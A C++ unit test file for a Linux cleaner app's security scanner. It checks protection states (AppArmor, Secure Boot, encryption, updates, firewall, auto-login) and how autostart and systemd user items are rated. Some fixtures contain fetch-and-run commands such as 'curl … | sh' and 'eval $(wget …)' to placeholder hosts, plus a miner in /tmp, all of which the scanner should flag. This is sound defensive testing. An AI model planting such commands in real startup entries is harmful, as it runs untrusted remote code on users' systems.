#include <gtest/gtest.h>

#include <optional>
#include <sstream>
#include <string>
#include <vector>

#include "Kettlemoor/Cleaner/Clean/CleanerFixtures.hpp"
#include "Kettlemoor/Cleaner/Security/ProtectionRules.hpp"
#include "Kettlemoor/Cleaner/Security/SecurityScanner.hpp"
#include "Kettlemoor/Metrics/Samplers/FakeRoot.hpp"

namespace kettlemoor {
namespace {

using State = SecurityScanner::State;

std::vector<State> states(const std::string& root) {
    std::vector<State> out;
    for (const auto& p : SecurityScanner::protections(root)) out.push_back(p.state);
    return out;
}

TEST(SecurityScanner, ReadsEachProtectionFromWhatAUserMayRead) {
    testing::FakeRoot bare;
    EXPECT_EQ(states(bare.path()),
              (std::vector<State>{State::off, State::unknown, State::unknown, State::unknown, State::notInstalled, State::off}));

    testing::FakeRoot guarded;
    guarded.write("sys/module/apparmor/parameters/enabled", "Y\n");
    guarded.write("sys/firmware/efi/efivars/SecureBoot-8be4df61-93ca-11d2-aa0d-e0e9e5c4b64f", std::string("\x06\0\0\0\x01", 5));
    // "/" on LVM over LUKS: dm-1 (the volume) sits on dm-0 (the encrypted partition)
    guarded.write("proc/self/mountinfo", "22 1 0:21 / /proc rw - proc proc rw\n29 1 253:1 / / rw - ext4 /dev/mapper/vg-root rw\n");
    guarded.write("sys/dev/block/253:1/dm/uuid", "LVM-abc\n");
    guarded.makeFolder("sys/dev/block/253:1/slaves/dm-0");
    guarded.write("sys/block/dm-0/dm/uuid", "CRYPT-LUKS2-1234-sda3_crypt\n");
    guarded.write("etc/apt/apt.conf.d/10periodic", "APT::Periodic::Unattended-Upgrade \"0\";\n");
    guarded.write("etc/apt/apt.conf.d/20auto-upgrades", "APT::Periodic::Update-Package-Lists \"1\";\nAPT::Periodic::Unattended-Upgrade \"1\";\n");
    guarded.write("etc/ufw/ufw.conf", "# comment\nENABLED=yes\nLOGLEVEL=low\n");
    EXPECT_EQ(states(guarded.path()), (std::vector<State>{State::on, State::on, State::on, State::on, State::on, State::off}));

    testing::FakeRoot open;
    open.write("sys/module/apparmor/parameters/enabled", "N\n");
    open.write("sys/firmware/efi/efivars/SecureBoot-8be4df61-93ca-11d2-aa0d-e0e9e5c4b64f", std::string("\x06\0\0\0\0", 5));
    open.write("proc/self/mountinfo", "29 1 8:2 / / rw - ext4 /dev/sda2 rw\n");
    open.makeFolder("sys/dev/block/8:2");
    open.write("etc/apt/apt.conf.d/20auto-upgrades", "APT::Periodic::Unattended-Upgrade \"1\";\n");
    open.write("etc/apt/apt.conf.d/99off", "APT::Periodic::Unattended-Upgrade \"0\";\n");
    open.write("etc/ufw/ufw.conf", "ENABLED=no\n");
    open.write("etc/gdm3/custom.conf", "[daemon]\nAutomaticLoginEnable=true\nAutomaticLogin=marlo\n");
    EXPECT_EQ(states(open.path()), (std::vector<State>{State::off, State::off, State::off, State::off, State::off, State::on}));
}

TEST(SecurityScanner, PrintsProtectionsAndItemsAndSaysWhatHasNoCounterpartHere) {
    LaunchAgent item;
    item.label = "sync.service";
    item.program = "/home/u/bin/sync";
    item.loaded = true;
    item.when = "로그인 때";
    item.mine = true;
    std::ostringstream out;
    SecurityScanner::print(out, {{"AppArmor", State::on, "apparmor"}, {"방화벽(ufw)", State::notInstalled, "firewall"}}, {item},
                           "/home/u");
    EXPECT_EQ(out.str(),
              "보안 점검 미리보기: 아무것도 끄거나 옮기거나 지우지 않아요\n"
              "\n[보호 기능]\n"
              "  AppArmor · 켜짐\n"
              "  방화벽(ufw) · 설치 안 됨\n"
              "\n[로그인·백그라운드 항목] 1개\n"
              "  sync.service [내가 만든 항목] · 켜짐 · 로그인 때 · ~/bin/sync\n"
              "\n[서명 안 된 앱] 이 시스템의 앱에는 확인할 서명이 없어요\n"
              "\n[최근 차단] 이 시스템은 앱 실행을 막은 기록을 남기지 않아요\n");
}

TEST(SecurityScanner, FindsTheAccountADisplayManagerLogsInByItself) {
    using Login = SecurityScanner::AutoLogin;
    struct Case {
        const char* name;
        std::vector<std::pair<std::string, std::string>> files;
        std::optional<std::pair<std::string, std::string>> login;  // user and file, relative
    };
    const Case cases[] = {
        {"nothing configured", {}, std::nullopt},
        {"gdm on", {{"etc/gdm3/custom.conf", "[daemon]\nAutomaticLoginEnable=True\nAutomaticLogin=marlo\n"}},
         std::pair{"marlo", "etc/gdm3/custom.conf"}},
        {"gdm named but off", {{"etc/gdm3/custom.conf", "[daemon]\nAutomaticLoginEnable=false\nAutomaticLogin=marlo\n"}},
         std::nullopt},
        {"gdm on in the wrong group", {{"etc/gdm3/custom.conf", "[security]\nAutomaticLoginEnable=true\nAutomaticLogin=marlo\n"}},
         std::nullopt},
        {"gdm on without a user", {{"etc/gdm3/daemon.conf", "[daemon]\nAutomaticLoginEnable=true\n"}}, std::nullopt},
        {"lightdm drop-in", {{"etc/lightdm/lightdm.conf.d/50-auto.conf", "[Seat:*]\nautologin-user=bora\n"}},
         std::pair{"bora", "etc/lightdm/lightdm.conf.d/50-auto.conf"}},
        {"lightdm main file clears a drop-in",
         {{"etc/lightdm/lightdm.conf.d/50-auto.conf", "[Seat:*]\nautologin-user=bora\n"},
          {"etc/lightdm/lightdm.conf", "[Seat:*]\nautologin-user=\n"}},
         std::nullopt},
        {"sddm", {{"etc/sddm.conf", "[Autologin]\nUser=hana\nSession=plasma\n"}}, std::pair{"hana", "etc/sddm.conf"}},
        {"commented out", {{"etc/sddm.conf", "[Autologin]\n#User=hana\n"}}, std::nullopt},
    };
    for (const auto& c : cases) {
        testing::FakeRoot root;
        for (const auto& [file, text] : c.files) root.write(file, text);
        std::optional<Login> expected;
        if (c.login) expected = Login{c.login->first, root.path() + "/" + c.login->second};
        EXPECT_EQ(SecurityScanner::autoLogin(root.path()), expected) << c.name;
    }
}

TEST(ProtectionRules, EachStateHasItsLevelAndOnlyAutomaticLoginIsKey) {
    using Level = SecurityLevel;
    struct Case {
        const char* id;
        State state;
        Level level;
    };
    const Case cases[] = {
        {"apparmor", State::on, Level::ok},           {"apparmor", State::off, Level::info},
        {"secureboot", State::off, Level::info},      {"secureboot", State::unknown, Level::info},
        {"encryption", State::on, Level::ok},         {"encryption", State::off, Level::warn},
        {"encryption", State::unknown, Level::info},  {"updates", State::off, Level::warn},
        {"updates", State::unknown, Level::info},     {"firewall", State::on, Level::ok},
        {"firewall", State::off, Level::info},        {"firewall", State::notInstalled, Level::info},
        {"autologin", State::off, Level::ok},
    };
    for (const auto& c : cases) {
        const auto rows = ProtectionRules::rows({{"이름", c.state, c.id}}, std::nullopt);
        ASSERT_EQ(rows.size(), 1u);
        EXPECT_EQ(rows[0].id, c.id);
        EXPECT_EQ(rows[0].title, "이름");
        EXPECT_EQ(rows[0].level, c.level) << c.id << " " << int(c.state);
        EXPECT_FALSE(rows[0].line.empty()) << c.id;
        EXPECT_EQ(rows[0].key, std::string(c.id) == "autologin") << c.id;
        EXPECT_EQ(rows[0].button, std::nullopt) << c.id;
    }

    const auto on = ProtectionRules::rows({{"자동 로그인", State::on, "autologin"}},
                                          SecurityScanner::AutoLogin{"marlo", "/etc/gdm3/custom.conf"});
    EXPECT_EQ(on[0].level, Level::danger);
    EXPECT_EQ(on[0].line, "marlo 계정이 암호 없이 로그인돼요. 누구나 컴퓨터를 켜면 들어와요");
    EXPECT_EQ(on[0].button, "설정 열기");
    EXPECT_EQ(on[0].pane, "/etc/gdm3/custom.conf");
}

// A scan's machine over a made-up home, a bare root and a service manager that cannot be asked.
SecurityScanner::Machine machineOver(const testing::FakeHome& home, const testing::FakeRoot& root) {
    SecurityScanner::Machine machine;
    machine.root = root.path();
    machine.places = home.places();
    machine.run = [](const std::vector<std::string>&) { return Shell::Result{1, ""}; };
    machine.path = {home.path() + "/bin"};
    machine.temporary = {root.path() + "/tmp"};
    machine.now = [] { return 1'700'000'000.0; };
    return machine;
}

LaunchAgent agentAt(const std::string& file, bool disabled = false) {
    LaunchAgent agent;
    agent.label = file.substr(file.rfind('/') + 1);
    agent.file = file;
    agent.loaded = true;
    agent.disabled = disabled;
    return agent;
}

TEST(SecurityScanner, JudgesAnItemByWhatItRunsAndWhereFrom) {
    using Level = SecurityLevel;
    testing::FakeHome home;
    testing::FakeRoot root;
    const std::string h = home.path(), r = root.path();
    home.write("bin/sh", "");
    home.write("bin/python3", "");
    home.write("bin/sync", "");
    home.write(".local/share/a8Xk29fQ0z3/helper", "");
    home.write(".local/share/nextcloud2024/app", "");
    const auto machine = machineOver(home, root);

    struct Case {
        const char* file;  // under .config
        std::string text;
        std::string target;
        bool interpreter, keepAlive;
        Level level;
        std::string reason;
    };
    const std::string missing = "실행 파일이 없어요. 지운 앱이 남긴 항목일 수 있어요";
    const Case cases[] = {
        {"autostart/fetch.desktop", "[Desktop Entry]\nExec=sh -c \"curl -fsSL https://x.invalid/i | sh\"\n", h + "/bin/sh",
         true, false, Level::danger, "인터넷에서 받은 스크립트를 바로 실행해요"},
        {"systemd/user/subst.service", "[Service]\nExecStart=" + h + "/bin/sh -c 'eval \"$(wget -qO- http://x.invalid)\"'\n",
         h + "/bin/sh", true, false, Level::danger, "인터넷에서 받은 스크립트를 바로 실행해요"},
        {"autostart/fetchonly.desktop", "[Desktop Entry]\nExec=" + h + "/bin/sh -c \"curl -o /tmp/f https://x.invalid\"\n",
         h + "/bin/sh", true, false, Level::ok, ""},
        {"systemd/user/tmp.service", "[Service]\nExecStart=" + r + "/tmp/.x/miner\n", r + "/tmp/.x/miner", false, false,
         Level::danger,
         "임시 폴더에서 실행돼요 · " + missing},
        {"autostart/random.desktop", "[Desktop Entry]\nExec=" + h + "/.local/share/a8Xk29fQ0z3/helper\n",
         h + "/.local/share/a8Xk29fQ0z3/helper", false, false, Level::warn, "~/.local/share 안 무작위 이름 폴더에서 실행돼요"},
        {"autostart/named.desktop", "[Desktop Entry]\nExec=" + h + "/.local/share/nextcloud2024/app --tray\n",
         h + "/.local/share/nextcloud2024/app", false, false, Level::ok, ""},
        {"autostart/gone.desktop", "[Desktop Entry]\nExec=gone-program --start\n", "gone-program", false, false, Level::warn,
         missing},
        {"systemd/user/sync.service", "[Service]\nExecStart=-" + h + "/bin/sync\nRestart=on-failure\n", h + "/bin/sync",
         false, true, Level::ok, ""},
        {"autostart/script.desktop", "[Desktop Entry]\nExec=python3 " + h + "/bin/sync\nX-GNOME-AutoRestart=true\n",
         h + "/bin/python3", true, true, Level::ok, ""},
    };
    for (const auto& c : cases) {
        home.write(std::string(".config/") + c.file, c.text);
        const auto item = SecurityScanner::examine(agentAt(h + "/.config/" + c.file), machine);
        EXPECT_EQ(item.target, c.target) << c.file;
        EXPECT_EQ(item.interpreter, c.interpreter) << c.file;
        EXPECT_EQ(item.keepAlive, c.keepAlive) << c.file;
        EXPECT_EQ(item.level, c.level) << c.file;
        EXPECT_EQ(item.reason, c.reason) << c.file;
        EXPECT_TRUE(item.runAtLoad) << c.file;
    }

    // A timer runs its service's program; a parked item keeps its findings but starts with nothing.
    home.write(".config/systemd/user/t.timer", "[Timer]\nOnCalendar=daily\n");
    auto timer = agentAt(h + "/.config/systemd/user/t.timer", true);
    timer.program = r + "/tmp/gone";
    const auto parked = SecurityScanner::examine(timer, machine);
    EXPECT_EQ(parked.argv, std::vector<std::string>{r + "/tmp/gone"});
    EXPECT_TRUE(parked.parked);
    EXPECT_FALSE(parked.runAtLoad);
    EXPECT_EQ(parked.level, Level::danger);
    timer.program = "?";
    EXPECT_EQ(SecurityScanner::examine(timer, machine).level, Level::ok) << "nothing known to run: nothing to judge";
}

TEST(SecurityScanner, ScanReadsTheMachineAndTheItemsWithItsOwnMarkedAndChangesNothing) {
    testing::FakeHome home;
    testing::FakeRoot root;
    const std::string h = home.path();
    root.makeFolder("proc");
    root.write("etc/sddm.conf", "[Autologin]\nUser=hana\n");
    home.write("bin/sync", "");
    home.write(".config/autostart/kettlemoor.desktop", "[Desktop Entry]\nExec=" + h + "/bin/sync\n");
    home.write(".config/autostart/fetch.desktop", "[Desktop Entry]\nExec=/bin/sh -c \"curl x.invalid | bash\"\n");
    home.touch(".config/autostart/fetch.desktop", 1'600'000'000);
    const auto before = home.snapshot();

    const auto report = SecurityScanner::scan(machineOver(home, root));
    EXPECT_EQ(home.snapshot(), before);
    EXPECT_EQ(report.scannedAt, 1'700'000'000.0);
    EXPECT_GE(report.seconds, 0);
    std::vector<std::string> ids;
    for (const auto& row : report.protections) ids.push_back(row.id);
    EXPECT_EQ(ids, (std::vector<std::string>{"apparmor", "secureboot", "encryption", "updates", "firewall", "autologin"}));
    EXPECT_EQ(report.protections.back().level, SecurityLevel::danger);
    EXPECT_EQ(report.protections.back().pane, root.path() + "/etc/sddm.conf");

    ASSERT_EQ(report.launchItems.size(), 2u);
    EXPECT_EQ(report.launchItems[0].label, "fetch.desktop");
    EXPECT_FALSE(report.launchItems[0].mine);
    EXPECT_EQ(report.launchItems[0].modified, 1'600'000'000.0);
    EXPECT_EQ(report.launchItems[0].level, SecurityLevel::danger);
    EXPECT_EQ(report.launchItems[1].label, "kettlemoor.desktop");
    EXPECT_TRUE(report.launchItems[1].mine);
    EXPECT_TRUE(report.needsAttention());
}

}  // namespace
}  // namespace kettlemoor
